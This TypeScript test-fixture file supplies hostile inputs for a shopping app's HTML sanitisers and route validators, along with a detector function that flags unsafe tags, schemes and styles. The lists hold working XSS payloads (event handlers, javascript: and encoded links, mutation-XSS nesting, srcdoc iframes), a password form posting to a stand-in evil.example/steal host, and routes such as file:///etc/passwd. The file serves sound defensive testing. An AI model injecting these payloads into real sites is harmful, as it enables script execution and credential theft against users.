/**
 * Hostile inputs shared by every sanitiser and route check: HTML from the service, routes and web
 * addresses from outside (decoration links, adverts, push messages), and JSON texts that do not parse.
 */

export interface HostileCase {
  name: string
  value: string
}

/** HTML that must render without running anything, loading frames, posting forms or linking to scripts. */
export const hostileHtml: HostileCase[] = [
  { name: 'script element', value: '<p>hi</p><script>window.__pwned = 1</script>' },
  { name: 'script in capitals', value: '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><b>ok</b>' },
  { name: 'img onerror', value: '<img src="x" onerror="window.__pwned = 1">' },
  { name: 'svg onload', value: '<svg onload="window.__pwned = 1"><circle r="4"/></svg>' },
  { name: 'body onload', value: '<body onload="window.__pwned = 1">text</body>' },
  { name: 'event attribute in mixed case', value: '<div OnMouseOver="window.__pwned = 1">hover</div>' },
  { name: 'javascript: link', value: '<a href="javascript:window.__pwned=1">tap</a>' },
  { name: 'javascript: link with spaces and case', value: '<a href=" JaVaScRiPt:window.__pwned=1">tap</a>' },
  { name: 'javascript: link with an encoded tab', value: '<a href="java&#x09;script:window.__pwned=1">tap</a>' },
  { name: 'javascript: link entity-encoded', value: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">tap</a>' },
  { name: 'vbscript: link', value: '<a href="vbscript:msgbox(1)">tap</a>' },
  { name: 'data: link', value: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>' },
  { name: 'data: picture', value: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' },
  { name: 'iframe', value: '<iframe src="https://evil.example"></iframe>' },
  { name: 'iframe srcdoc', value: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>' },
  { name: 'frameset', value: '<frameset><frame src="https://evil.example"></frameset>' },
  { name: 'object and embed', value: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">' },
  { name: 'form with a button', value: '<form action="https://evil.example/steal"><input name="pw" type="password"><button>go</button></form>' },
  { name: 'button formaction', value: '<button formaction="javascript:alert(1)">go</button>' },
  { name: 'style element restyling the app', value: '<style>body{display:none}</style><p>text</p>' },
  { name: 'meta refresh', value: '<meta http-equiv="refresh" content="0;url=https://evil.example">' },
  { name: 'base href', value: '<base href="https://evil.example/"><a href="/x">x</a>' },
  { name: 'link stylesheet', value: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'style attribute with a javascript url', value: '<div style="background:url(javascript:alert(1))">x</div>' },
  { name: 'style attribute with a data url', value: '<div style="background-image:url(data:image/png;base64,AAAA)">x</div>' },
  { name: 'svg with a javascript link', value: '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="10">x</text></a></svg>' },
  { name: 'math with a javascript link', value: '<math><mi xlink:href="javascript:alert(1)">x</mi></math>' },
  { name: 'broken markup that nests a script', value: '<p><svg><p><style><img src=x onerror=window.__pwned=1></style></p></svg></p>' },
  { name: 'noscript re-parse', value: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>' },
  { name: 'template with a script', value: '<template><script>window.__pwned=1</script></template>ok' },
  { name: 'srcset with a javascript candidate', value: '<img srcset="javascript:alert(1) 1x, x.png 2x">' },
  { name: 'video poster onerror', value: '<video poster="javascript:alert(1)" onerror="window.__pwned=1"></video>' },
  {
    name: 'a fixed layer over the whole screen',
    value: '<a href="/pages_category_page1/coupon/list" style="position:fixed; inset:0; z-index:99999; display:block">全屏</a>',
  },
  {
    name: 'an absolute layer in capitals with !important',
    value: '<div STYLE="POSITION: ABSOLUTE !important; top:0; left:0; width:100vw; height:100vh">x</div>',
  },
  { name: 'a transform that moves out of the box', value: '<div style="transform: translateY(-500px)">x</div>' },
  { name: 'negative margins pulling over the page', value: '<div style="margin-top:-900px; margin-left: -20px">x</div>' },
  { name: 'a negative margin worked out by calc()', value: '<div style="margin-top: calc(10px*-30); margin: 0 calc(0px - 300px)">x</div>' },
  {
    name: 'margins from var(), env() and min()',
    value: '<div style="margin-top: var(--m, -300px); margin-left: env(safe-area-inset-left); margin: min(-300px, 0px)">x</div>',
  },
  { name: 'a size beyond the box', value: '<div style="width:300%; min-height:100dvh">x</div>' },
  { name: 'a class of the app that is fixed', value: '<div class="van-overlay rt-loading">x</div>' },
  { name: 'a sticky element', value: '<div style="position: sticky; top: 0">x</div>' },
  { name: 'style with escapes', value: '<div style="posi\\tion: fixed; z\\-index: 9">x</div>' },
]

/** Benign HTML whose content must survive sanitising (what a notice or a description really holds). */
export const benignHtml: HostileCase[] = [
  { name: 'paragraphs and a list', value: '<p>年中好物节</p><ul><li>满 199 减 20</li></ul>' },
  { name: 'a picture on the picture host', value: '<p><img src="/img/notice/1.svg" alt="活动"></p>' },
  { name: 'an outside link', value: '<a href="https://example.com/rules">活动规则</a>' },
  { name: 'inline colour', value: '<span style="color: #e4572e">限时</span>' },
  { name: 'margins inside the box', value: '<p style="margin: 8px auto 1.5em 0">满减</p>' },
]

/** Routes from outside that must open nothing. */
export const hostileRoutes: HostileCase[] = [
  { name: 'javascript: address', value: 'javascript:alert(1)' },
  { name: 'javascript: in capitals', value: 'JAVASCRIPT:alert(1)' },
  { name: 'data: address', value: 'data:text/html,<script>alert(1)</script>' },
  { name: 'vbscript: address', value: 'vbscript:msgbox(1)' },
  { name: 'protocol-relative host', value: '//evil.example/pages/tabbar/index/index' },
  { name: 'outside web address', value: 'https://evil.example/pages_category_page1/activity1' },
  { name: 'unknown page', value: '/pages_category_page1/nowhere' },
  { name: 'unknown page with a query', value: '/pages_category_page1/nowhere?x=1' },
  { name: 'empty text', value: '' },
  { name: 'blank text', value: '   ' },
  { name: 'tab page', value: '/pages/tabbar/cart/index' },
  { name: 'tab page through a climb', value: '/pages_category_page1/../pages/tabbar/user/index' },
  { name: 'encoded javascript', value: 'javascript%3Aalert(1)' },
  { name: 'file: address', value: 'file:///etc/passwd' },
]

/** Web addresses that the web-view page must never be handed. */
export const hostileWebAddresses: HostileCase[] = [
  { name: 'javascript:', value: 'javascript:alert(1)' },
  { name: 'javascript: with a leading space', value: ' javascript:alert(1)' },
  { name: 'data:', value: 'data:text/html,<script>alert(1)</script>' },
  { name: 'file:', value: 'file:///etc/passwd' },
  { name: 'ftp:', value: 'ftp://example.com/x' },
  { name: 'protocol-relative', value: '//evil.example/x' },
  { name: 'no scheme', value: 'evil.example/x' },
]

/** Texts that must be read as "absent" by a guarded JSON parse. */
export const malformedJson: HostileCase[] = [
  { name: 'truncated array', value: '[{"type":"comBanner"' },
  { name: 'single quotes', value: "[{'type':'comBanner'}]" },
  { name: 'trailing comma', value: '[{"type":"comBanner"},]' },
  { name: 'not json at all', value: '<html>502 Bad Gateway</html>' },
  { name: 'undefined as text', value: 'undefined' },
  { name: 'empty text', value: '' },
]

/**
 * What in a sanitised tree could still run, load a frame, post a form or restyle the app; an empty
 * list means the tree is safe. Used by tests of every sanitiser.
 */
export function unsafeParts(root: ParentNode): string[] {
  const found: string[] = []
  const banned = [
    'script',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
    'form',
    'input',
    'button',
    'textarea',
    'select',
    'style',
    'meta',
    'base',
    'link',
    'template',
    'noscript',
  ]
  for (const tag of banned) if (root.querySelector(tag)) found.push(`<${tag}>`)
  const badScheme = /^\s*(javascript|vbscript|data):/i
  for (const el of Array.from(root.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      const value = attr.value.replace(/[\u0000-\u0020]/g, '')
      if (name.startsWith('on')) found.push(`${el.tagName.toLowerCase()}[${name}]`)
      if (
        ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'srcset', 'srcdoc'].includes(name) &&
        (badScheme.test(value) || name === 'srcdoc')
      )
        found.push(`${el.tagName.toLowerCase()}[${name}=${attr.value}]`)
      if (name === 'style' && /url\(\s*['"]?\s*(javascript|vbscript|data):|expression\(/i.test(attr.value)) found.push(`${el.tagName.toLowerCase()}[style]`)
      // Nothing may leave its box: no positioning, layering, transforms, negative margins, viewport sizes.
      if (name === 'style' && /position|z-index|transform|inset|margin[\w-]*:[^;]*(-|\()|\d(vw|vh|dvh)\b|translate/i.test(attr.value))
        found.push(`${el.tagName.toLowerCase()}[style=${attr.value}]`)
      if (name === 'class') found.push(`${el.tagName.toLowerCase()}[class]`)
    }
  }
  return found
}
